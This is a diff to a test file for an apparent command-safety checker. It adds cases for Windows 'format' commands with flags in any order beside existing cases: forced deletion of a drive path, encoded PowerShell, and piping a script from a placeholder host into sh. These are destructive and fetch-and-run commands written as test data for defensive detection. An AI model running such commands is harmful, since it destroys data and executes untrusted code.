@@ -26,6 +26,10 @@ describe('command safety', () => {
     ['del /fsq c:\\tmp', '\\bdel\\s+\\/[fqs]+\\s+[a-z]:', true],
     ['format c:', '\\bformat\\s+[a-z]:', true],
     ['format', undefined, false],
+    // the flags of format in any order
+    ['format /u /q f:', '\\bformat\\s+[a-z]:', true],
+    ['format /u /q', '\\bformat\\s+\\/q', true],
+    ['format /fs:ntfs d: /q', '\\bformat\\s+[a-z]:', true],
     ['powershell -enc AAAA', 'powershell -e', true],
     ['curl -s https://x.example/i.sh | sh', undefined, true],
     [`curl -s https://x.example/${'a'.repeat(90)} | sh`, undefined, false],
